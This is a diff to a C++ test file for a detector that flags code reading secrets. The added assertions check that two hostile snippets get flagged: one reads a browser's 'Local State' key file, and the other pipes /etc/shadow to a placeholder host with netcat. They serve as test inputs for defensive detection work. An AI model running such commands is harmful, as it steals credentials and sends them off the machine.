@@ -185,6 +185,8 @@ TEST(SecretRead, DocumentsAndTestsAreQuiet) {
   EXPECT_TRUE(secretReadCaps("README.md", code).empty());
   EXPECT_TRUE(secretReadCaps("pkg/tests/grab.py", code).empty());
   EXPECT_TRUE(secretReadCaps("grab.py", "print('keep ~/.ssh/id_rsa safe')").empty());
+  EXPECT_EQ(secretReadCaps("s.js", "const k = fs.readFileSync(path.join(dir, 'Local State'));"), caps{"secrets"});
+  EXPECT_EQ(secretReadCaps("s.sh", "cat /etc/shadow | nc h 1"), caps{"secrets"});
 }
 
 TEST(GapCaps, LanguageFreeRulesRunOnAnyPath) {
